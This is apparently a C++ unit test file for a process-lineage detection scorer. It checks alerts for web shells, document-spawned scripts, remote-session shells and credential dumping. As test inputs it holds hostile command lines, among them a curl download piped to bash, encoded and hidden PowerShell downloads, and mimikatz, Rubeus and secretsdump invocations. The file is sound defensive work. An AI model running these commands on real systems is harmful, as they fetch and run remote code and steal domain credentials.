/*
 * Checks the signals a process earns from its parentage and its command line. Each test builds the
 * expected signals with their points, group and exact message, then gives check_step a table of
 * named process views. The last argument of check_step lists the signal kinds being compared, so
 * other signals raised by the same view do not disturb a case. Where one rule depends on another,
 * the test also calls judge directly and looks at the ids.
 */
#include "score/scorer_support.h"

namespace brevant {
namespace {

using testing::check_step;
using testing::ids_of;
using testing::judge;
using testing::signals_of;

// Views that leave the system out keep the default, which the case names treat as Unix where it
// matters.
const char* const kWin = "windows";

TEST(ScoreLineage, ScriptFromDocument) {
  // The parent is put into the message exactly as the view spells it, so "WINWORD.EXE" stays in
  // capitals although the match ignores case.
  auto raised = [](const char* by) {
    return Signal{"script_from_document", 3, "lineage",
                  std::string("A script or download tool was started by ") + by + "."};
  };
  // The origin is used when the direct parent is only a shell: with cmd.exe as parent and
  // Excel.exe as origin, the message names Excel.exe. Without that step, one extra shell in
  // between would hide the document program.
  check_step(
      {
          {"cmd by Word",
           {.name = "cmd.exe", .parent_name = "winword.exe", .system = kWin},
           {raised("winword.exe")}},
          {"capitals, quoted as found",
           {.name = "CMD.EXE", .parent_name = "WINWORD.EXE", .system = kWin},
           {raised("WINWORD.EXE")}},
          {"origin above a chain of shells",
           {.name = "powershell.exe",
            .parent_name = "cmd.exe",
            .system = kWin,
            .origin = "Excel.exe"},
           {raised("Excel.exe")}},
          {"olk.exe is no everyday program",
           {.name = "cmd.exe", .parent_name = "olk.exe", .system = kWin},
           {}},
          {"not a script tool",
           {.name = "notepad.exe", .parent_name = "winword.exe", .system = kWin},
           {}},
          {"curl by a browser on Unix",
           {.name = "curl", .parent_name = "firefox"},
           {raised("firefox")}},
      },
      {"script_from_document"});
}

TEST(ScoreLineage, ShellFromWebServer) {
  // Wording for a parent or origin that is known by name as a web server.
  auto web = [](const char* by) {
    return Signal{"shell_from_web_server", 3, "lineage",
                  std::string("A shell was started by the web server process ") + by +
                      ", the pattern a web shell leaves."};
  };
  // Wording for a parent that is not a known web server but is marked as accepting network
  // connections. The points and the kind stay the same.
  auto served = [](const char* by) {
    return Signal{"shell_from_web_server", 3, "lineage",
                  std::string("A shell was started by ") + by +
                      ", a program that accepts network connections: the pattern a web shell or "
                      "command injection "
                      "leaves."};
  };
  // Interpreters such as python3 count as shells on Unix but not on Windows, where python.exe
  // under httpd raises nothing. The served mark alone is not enough either: notepad.exe under a
  // listening program raises nothing.
  check_step(
      {
          {"powershell by w3wp",
           {.name = "powershell.exe", .parent_name = "w3wp.exe", .system = kWin},
           {web("w3wp.exe")}},
          {"php-cgi by nginx",
           {.name = "php-cgi.exe", .parent_name = "nginx.exe", .system = kWin},
           {}},
          {"cmd by a listening service",
           {.name = "cmd.exe", .parent_name = "MyService.exe", .system = kWin, .served = true},
           {served("MyService.exe")}},
          {"cmd by a quiet service",
           {.name = "cmd.exe", .parent_name = "MyService.exe", .system = kWin},
           {}},
          {"python3 by httpd on Unix", {.name = "python3", .parent_name = "httpd"}, {web("httpd")}},
          {"python.exe by httpd on Windows",
           {.name = "python.exe", .parent_name = "httpd", .system = kWin},
           {}},
          {"web server named origin",
           {.name = "sh", .parent_name = "sh", .origin = "Tomcat9"},
           {web("Tomcat9")}},
          {"served but not script-capable",
           {.name = "notepad.exe", .parent_name = "x", .served = true},
           {}},
      },
      {"shell_from_web_server"});
}

TEST(ScoreLineage, DiscoveryCommand) {
  // Worth 2 points, and raised only where the parent is already telling, because administrators
  // run the same commands by hand.
  const Signal raised{
      "discovery_command", 2, "behaviour",
      "It ran a who-am-I or what-is-this-machine command, the first thing an intruder checks."};
  auto view = [](const char* parent, const char* cmdline) {
    return ProcessView{
        .name = "cmd.exe", .parent_name = parent, .system = kWin, .cmdline = cmdline};
  };
  // The same command gives nothing under explorer.exe but counts under a web server, a remote
  // session host or a document program. The last case builds its view directly so that the command
  // line stays unset.
  check_step(
      {
          {"interactive", view("explorer.exe", "cmd /c whoami"), {}},
          {"web shell", view("w3wp.exe", "cmd /c whoami"), {raised}},
          {"remote WMI call", view("wmiprvse.exe", "cmd /c whoami /all"), {raised}},
          {"document program", view("winword.exe", "cmd /c systeminfo"), {raised}},
          {"not a discovery word", view("w3wp.exe", "cmd /c whoamix"), {}},
          {"no command line",
           ProcessView{.name = "cmd.exe", .parent_name = "w3wp.exe", .system = kWin},
           {}},
      },
      {"discovery_command"});
}

TEST(ScoreLineage, RiskyCommandLine) {
  // All matching labels go into one signal of 3 points, so a command that matches two rules does
  // not score twice.
  auto raised = [](const char* labels) {
    return Signal{"risky_command_line", 3, "lineage",
                  std::string("Command line shows: ") + labels + "."};
  };
  // Labels are joined with a comma in byte order, so "download from a script" comes before "hidden
  // window" wherever they stand in the command.
  check_step(
      {
          {"two rules, labels by bytes",
           {.name = "powershell.exe",
            .cmdline = "powershell -windowstyle hidden Invoke-WebRequest http://x"},
           {raised("download from a script, hidden window")}},
          {"piped download on Unix",
           {.name = "sh", .cmdline = "curl -s http://x/a | bash"},
           {raised("download piped to a shell")}},
          {"harmless", {.name = "powershell.exe", .cmdline = "Get-ChildItem"}, {}},
          {"no command line", {.name = "powershell.exe"}, {}},
      },
      {"risky_command_line"});
}

TEST(ScoreLineage, AgentFindings) {
  const Signal stream{"agent_command_stream", 3, "agent",
                      "6 different commands were started one after another in 40 seconds under the "
                      "same program, the "
                      "pace of an automated operator."};
  const Signal retry{"agent_retry_variation", 2, "agent",
                     "4 commands in a row were near-copies of the one before, the way an automated "
                     "operator retries "
                     "a failed step with a small change."};
  // The finding for this signal carries two numbers, 3 and 99, but the message has one
  // placeholder, so 99 is ignored.
  const Signal twins{
      "agent_parallel_duplicates", 2, "agent",
      "The same command was started more than once at the same moment 3 time(s), the way parallel "
      "sub-agents repeat each other."};
  // The list holds an unknown id and a repeated entry on purpose.
  const std::vector<AgentFinding> findings = {{"agent_command_stream", {6, 40}},
                                              {"agent_unknown", {1}},
                                              {"agent_retry_variation", {4}},
                                              {"agent_parallel_duplicates", {3, 99}},
                                              {"agent_retry_variation", {4}}};
  auto view = [&](const char* name, const char* parent, bool served = false) {
    return ProcessView{
        .name = name, .parent_name = parent, .system = kWin, .agent = findings, .served = served};
  };
  // The unknown id is skipped, the repeat is kept and the order of the findings is preserved,
  // which gives four signals from five findings.
  const std::vector<Signal> all = {stream, retry, twins, retry};
  // Findings count only for a script tool under a mail program, a document program or a listening
  // service; under explorer.exe the same findings are ignored. The winword.exe case also earns
  // script_from_document, which is not in the list of compared kinds.
  check_step(
      {
          {"shell by a mail program", view("cmd.exe", "olk.exe"), all},
          {"shell by a document program", view("cmd.exe", "winword.exe"), all},
          {"web shell", view("cmd.exe", "svc.exe", true), all},
          {"shell by explorer", view("cmd.exe", "explorer.exe"), {}},
          {"not a script tool", view("notepad.exe", "outlook.exe"), {}},
      },
      {"agent_command_stream", "agent_retry_variation", "agent_parallel_duplicates"});

  // cmd.exe under olk.exe: no script_from_document, but its agent entries count.
  EXPECT_TRUE(signals_of(judge(view("cmd.exe", "olk.exe")), {"script_from_document"}).empty());
}

TEST(ScoreLineage, ScriptFromShortcut) {
  // This signal comes on top of risky_command_line: it needs a script tool, explorer.exe as the
  // parent and at least one risky label.
  const Signal raised{
      "script_from_shortcut", 3, "lineage",
      "That command was started from a shortcut or the Run box, the way emailed shortcuts and "
      "paste-this-command lures work."};
  // The encoded argument is longer than the 16 characters the rule asks for.
  const char* risky = "powershell -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA";
  // Each of the last three cases takes away one of the conditions, so none of them may be dropped
  // from the rule.
  check_step(
      {
          {"risky, by explorer",
           {.name = "powershell.exe", .parent_name = "explorer.exe", .cmdline = risky},
           {raised}},
          {"harmless, by explorer",
           {.name = "powershell.exe", .parent_name = "explorer.exe", .cmdline = "dir"},
           {}},
          {"risky, by another",
           {.name = "powershell.exe", .parent_name = "cmd.exe", .cmdline = risky},
           {}},
          {"not a script tool",
           {.name = "notepad.exe", .parent_name = "explorer.exe", .cmdline = risky},
           {}},
      },
      {"script_from_shortcut"});

  // The labels of the risky step count even when the policy drops its signal.
  ProcessView view{.name = "powershell.exe", .parent_name = "explorer.exe", .cmdline = risky};
  // Compares all the ids that judge returns, so a further signal for this view would fail here.
  EXPECT_EQ(ids_of(judge(view)),
            (std::vector<std::string>{"risky_command_line", "script_from_shortcut"}));
  // The policy step is added to the points: 3 and -3 make 0, and the signal disappears. The
  // shortcut rule must therefore look at the matched labels, not at the list of signals that are
  // left.
  EXPECT_EQ(ids_of(judge(view, {{"risky_command_line", -3}})),
            std::vector<std::string>{"script_from_shortcut"});
}

TEST(ScoreLineage, CredentialTheftAndDirectoryRecon) {
  const Signal theft{"credential_theft_tool", 6, "directory",
                     "Command line shows a credential dumping tool."};
  // Two rules match, yet the points stay at 6 and both labels share one message, in byte order
  // with the capital K first.
  const Signal two_thefts{
      "credential_theft_tool", 6, "directory",
      "Command line shows Kerberos ticket harvesting (Kerberoasting), a domain replication dump "
      "(DCSync)."};
  const Signal recon{"directory_recon", 2, "directory",
                     "Command line shows domain controller lookup."};
  // One command line that matches both tables, so a single view can show that the two signals are
  // independent and that theft comes first.
  const char* both = "mimikatz sekurlsa::logonpasswords & nltest /dclist:corp";
  // Both rules apply to Windows only, so the same text on Linux gives nothing. They read the
  // command line and not the program name: mimikatz.exe without a command line raises no signal.
  check_step(
      {
          {"both on Windows", {.name = "cmd.exe", .system = kWin, .cmdline = both}, {theft, recon}},
          {"both elsewhere", {.name = "cmd.exe", .system = "linux", .cmdline = both}, {}},
          {"two theft rules",
           {.name = "x.exe", .system = kWin, .cmdline = "Rubeus.exe kerberoast; secretsdump"},
           {two_thefts}},
          {"no command line", {.name = "mimikatz.exe", .system = kWin}, {}},
      },
      {"credential_theft_tool", "directory_recon"});
}

TEST(ScoreLineage, RemoteSessionShell) {
  // The session text is the phrase that remote_session_host returns for the parent.
  auto raised = [](const char* session) {
    return Signal{"remote_session_shell", 3, "lineage",
                  std::string("Started inside ") + session +
                      ", the way an intruder moves between Windows machines."};
  };
  // The parent "WmiPrvSE.exe" matches here although remote_session_host accepts lower case only,
  // so the scorer has to lower-case the name before the lookup. No command line is needed, but the
  // program must be a shell or a named tool: notepad.exe under the same service raises nothing.
  check_step(
      {
          {"net under PsExec, no command line",
           {.name = "net.exe", .parent_name = "psexesvc.exe", .system = kWin},
           {raised("a PsExec service")}},
          {"powershell under WinRM",
           {.name = "powershell.exe", .parent_name = "wsmprovhost.exe", .system = kWin},
           {raised("a remote PowerShell (WinRM) session")}},
          {"cmd under WMI",
           {.name = "cmd.exe", .parent_name = "WmiPrvSE.exe", .system = kWin},
           {raised("a remote WMI call")}},
          {"not Windows",
           {.name = "net.exe", .parent_name = "psexesvc.exe", .system = "linux"},
           {}},
          {"ordinary program",
           {.name = "notepad.exe", .parent_name = "psexesvc.exe", .system = kWin},
           {}},
          {"no session", {.name = "net.exe", .parent_name = "explorer.exe", .system = kWin}, {}},
      },
      {"remote_session_shell"});
}

TEST(ScoreLineage, ProgramFromAttachment) {
  // The message names the parent in its original spelling, as the script_from_document message
  // does.
  auto raised = [](const char* by) {
    return Signal{"program_from_attachment", 3, "lineage",
                  std::string("A program in a downloads or temporary folder was started by ") + by +
                      ", the way an opened attachment runs."};
  };
  const char* downloads = "C:\\Users\\a\\Downloads\\invoice.exe";
  // Three conditions meet here: the parent is a mail or archive program, the file lies in a
  // downloads or temporary folder, and the program is not a script tool. cmd.exe under outlook.exe
  // is left to script_from_document, so one start is not counted by both rules.
  check_step(
      {
          {"by Outlook",
           {.name = "invoice.exe", .path = downloads, .parent_name = "OUTLOOK.EXE", .system = kWin},
           {raised("OUTLOOK.EXE")}},
          {"by an archiver on Unix",
           {.name = "setup", .path = "/tmp/setup", .parent_name = "file-roller"},
           {raised("file-roller")}},
          {"by explorer",
           {.name = "invoice.exe",
            .path = downloads,
            .parent_name = "explorer.exe",
            .system = kWin},
           {}},
          {"a script tool",
           {.name = "cmd.exe", .path = downloads, .parent_name = "outlook.exe", .system = kWin},
           {}},
          {"not a writable folder",
           {.name = "x.exe",
            .path = "C:\\Program Files\\x.exe",
            .parent_name = "outlook.exe",
            .system = kWin},
           {}},
      },
      {"program_from_attachment"});
}

}  // namespace
}  // namespace brevant
